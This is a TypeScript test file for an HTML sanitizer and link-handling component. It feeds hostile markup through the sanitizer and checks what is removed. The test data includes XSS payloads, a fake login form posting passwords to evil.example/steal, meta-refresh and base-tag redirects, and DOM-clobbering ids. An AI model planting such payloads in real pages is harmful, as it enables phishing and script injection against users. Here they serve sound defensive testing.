/*
 * Checks which parts of server HTML survive sanitizing and what a tap on a surviving link does.
 * The sanitizer cases pass a string through sanitizeHtml, parse the result into a detached element
 * and query it with selectors. The link cases render VHtml and click, with the navigator replaced
 * by a spy, so they cover the sanitizer's link hook and the click handler together. The last case
 * compares the rendered markup exactly.
 */
import { fireEvent, render, screen } from '@testing-library/react';
import { describe, expect, it, vi } from 'vitest';
import { GlobalNavigator } from '@/common/navigation/global_navigator';
import { sanitizeHtml, VHtml } from './v_html';

/** The sanitized HTML parsed again, to ask what survived. */
function survivor(html: string): HTMLElement {
  const box = document.createElement('div');
  // Parsing the string back into elements lets a test ask with a selector, so the order of
  // attributes or the way the markup is serialized does not matter.
  box.innerHTML = sanitizeHtml(html);
  return box;
}

describe('sanitizeHtml', () => {
  // Each hostile input names what must not survive it.
  it.each([
    ['a style block that repaints the app', '<style>body{display:none}</style><p>x</p>', 'style'],
    [
      'a style attribute that covers the screen',
      '<div style="position:fixed;inset:0;z-index:9999;background:#fff">账号异常，请重新登录</div>',
      '[style]',
    ],
    [
      'a login form that posts to another site',
      '<form action="https://evil.example/steal"><input type="password" name="pw"><button>登录</button></form>',
      'form, input, button',
    ],
    ['a text area', '<textarea>secret</textarea>', 'textarea'],
    ['a select', '<select><option>1</option></select>', 'select, option'],
    ['a base that moves every relative address', '<base href="https://evil.example/">', 'base'],
    ['a meta refresh', '<meta http-equiv="refresh" content="0;url=https://evil.example">', 'meta'],
    ['a stylesheet link', '<link rel="stylesheet" href="https://evil.example/x.css">', 'link'],
    ['a frame', '<iframe src="https://evil.example"></iframe>', 'iframe'],
    ['an object', '<object data="https://evil.example/x.swf"></object>', 'object'],
    ['an embed', '<embed src="https://evil.example/x.swf">', 'embed'],
    ['a script', '<script>alert(1)</script>', 'script'],
    ['an SVG with script', '<svg><script>alert(1)</script><circle r="5"/></svg>', 'svg, script'],
    ['an SVG with a handler', '<svg onload="alert(1)"></svg>', 'svg'],
    ['an event handler', '<img src="a.png" onerror="alert(1)">', '[onerror]'],
    ['a javascript: link', '<a href="javascript:alert(1)">x</a>', '[href]'],
    [
      'a javascript: link hidden by case and space',
      '<a href=" JaVa\tScRiPt:alert(1)">x</a>',
      '[href]',
    ],
    ['a data: link', '<a href="data:text/html,<script>alert(1)</script>">x</a>', '[href]'],
    ['an SVG data: picture', '<img src="data:image/svg+xml;base64,PHN2Zz4=">', '[src]'],
    ['a data: HTML picture source', '<img src="data:text/html;base64,PHA+">', '[src]'],
    ['a javascript: picture', '<img src="javascript:alert(1)">', '[src]'],
    [
      'a video that plays by itself',
      '<video src="https://cdn.example/a.mp4" autoplay></video>',
      '[autoplay]',
    ],
    ['a javascript: video', '<video src="javascript:alert(1)"></video>', '[src]'],
    ['a data: video source', '<video><source src="data:video/mp4;base64,AAAA"></video>', '[src]'],
    ['a javascript: video still', '<video poster="javascript:alert(1)"></video>', '[poster]'],
    ['a global class that borrows the app styles', '<div class="adm-mask">x</div>', '[class]'],
    [
      'an id that clobbers the document',
      '<img id="cookie" name="cookie" src="a.png">',
      '[id], [name]',
    ],
  ])('%s', (_, html, forbidden) => {
    // A selector list such as "form, input, button" matches when a single one of its parts is
    // found, so null means that none of them is left. The attribute selectors, such as [href],
    // demand only that the attribute is gone; the element itself may stay, as the link with a
    // script address does.
    expect(survivor(html).querySelector(forbidden)).toBeNull();
  });

  it('keeps what an article needs', () => {
    const article = [
      '<h2>标题</h2>',
      '<p>正文<strong>加粗</strong><em>斜体</em><br></p>',
      '<ul><li>一</li></ul><ol><li>二</li></ol>',
      '<table><thead><tr><th>药名</th></tr></thead><tbody><tr><td colspan="2">阿司匹林</td></tr></tbody></table>',
      '<img src="https://cdn.example/a.png" alt="图">',
      '<img src="data:image/png;base64,iVBORw0KGgo=">',
      '<a href="https://example.com/a">链接</a>',
    ].join('');
    const box = survivor(article);
    expect(box.querySelector('h2')?.textContent).toBe('标题');
    expect(box.querySelector('strong')).not.toBeNull();
    expect(box.querySelectorAll('li')).toHaveLength(2);
    expect(box.querySelector('td')?.getAttribute('colspan')).toBe('2');
    // Document order puts the web picture first and the inline one second.
    const [picture, inline] = Array.from(box.querySelectorAll('img'));
    expect(picture?.getAttribute('src')).toBe('https://cdn.example/a.png');
    // Inline data is kept here because it is a base64 PNG in the source of an img; the same scheme
    // on a link, or with an SVG or HTML type, is dropped by the cases above.
    expect(inline?.getAttribute('src')).toMatch(/^data:image\/png/);
    const link = box.querySelector('a');
    expect(link?.getAttribute('href')).toBe('https://example.com/a');
    // The input link has neither target nor rel. The hook that runs after the attributes are
    // sanitized adds both, since the address is not a mail or phone one.
    expect(link?.getAttribute('target')).toBe('_blank');
    expect(link?.getAttribute('rel')).toBe('noopener noreferrer');
  });

  it('keeps a video with its web sources, and gives it the controls', () => {
    const box = survivor(
      '<video poster="https://cdn.example/a.jpg"><source src="https://cdn.example/a.mp4" type="video/mp4"></video>',
    );
    const video = box.querySelector('video');
    // The input has no controls attribute and the allowed list does not name it; the hook sets it
    // after filtering, so it is still there in the result.
    expect(video?.hasAttribute('controls')).toBe(true);
    expect(video?.getAttribute('poster')).toBe('https://cdn.example/a.jpg');
    expect(box.querySelector('source')?.getAttribute('src')).toBe('https://cdn.example/a.mp4');
    expect(box.querySelector('source')?.getAttribute('type')).toBe('video/mp4');
  });

  it.each([
    ['a web address opens in the app', 'https://example.com/a', true, true],
    ['"#" opens nothing', '#', true, false],
    ['a relative address opens nothing', 'page.html', true, false],
    ['a phone number goes to the system', 'tel:10086', false, false],
    ['a mail address goes to the system', 'mailto:help@example.com', false, false],
  ])('a tap on a link: %s', (_, href, prevented, pushed) => {
    // The stub records the call and resolves at once, so a tap causes no real navigation.
    const push = vi.spyOn(GlobalNavigator, 'pushNamed').mockResolvedValue(undefined);
    // The text sits in a nested element, so the click lands on that and the handler has to climb
    // to the link. The target in the input is not on the allowed list; one found afterwards was
    // set by the hook.
    render(<VHtml html={`<p><a href="${href}" target="_blank"><b>说明</b></a></p>`} />);
    const link = screen.getByText('说明').closest('a')!;
    // Only a link the app opens itself carries a new window's target; the system's opens none.
    expect(link.getAttribute('target')).toBe(/^(mailto|tel):/.test(href) ? null : '_blank');
    // fireEvent returns false when a handler called preventDefault, hence the negation below. For
    // "tel:10086" the handler returns before that call and the result is true.
    const tap = fireEvent.click(screen.getByText('说明'));
    expect(tap).toBe(!prevented);
    // Comparing the whole call list checks both the arguments and the count: one push for a web
    // address, an empty list for the rest. The title is the trimmed text of the link.
    expect(push.mock.calls).toEqual(
      pushed ? [['/webview_page', { queryParameters: { link: href, title: '说明' } }]] : [],
    );
    push.mockRestore();
  });

  it('drops the text of removed fields and styles, keeps the text of a removed form', () => {
    const box = survivor(
      '<style>.x{}</style><form><p>请输入</p><textarea>预填</textarea><button>提交</button></form>',
    );
    // A form loses its tag but keeps its children, so the paragraph's text stays. The text area
    // and the button are listed as tags whose contents go with them, which leaves exactly the
    // paragraph's words.
    expect(box.textContent).toBe('请输入');
  });

  it('is what VHtml shows', () => {
    const { container } = render(<VHtml html={'<p style="color:red" onclick="x()">文字</p>'} />);
    // Without a className the wrapper has no class attribute, so the exact string also proves that
    // style and onclick are gone from the paragraph.
    expect(container.innerHTML).toBe('<div><p>文字</p></div>');
  });
});
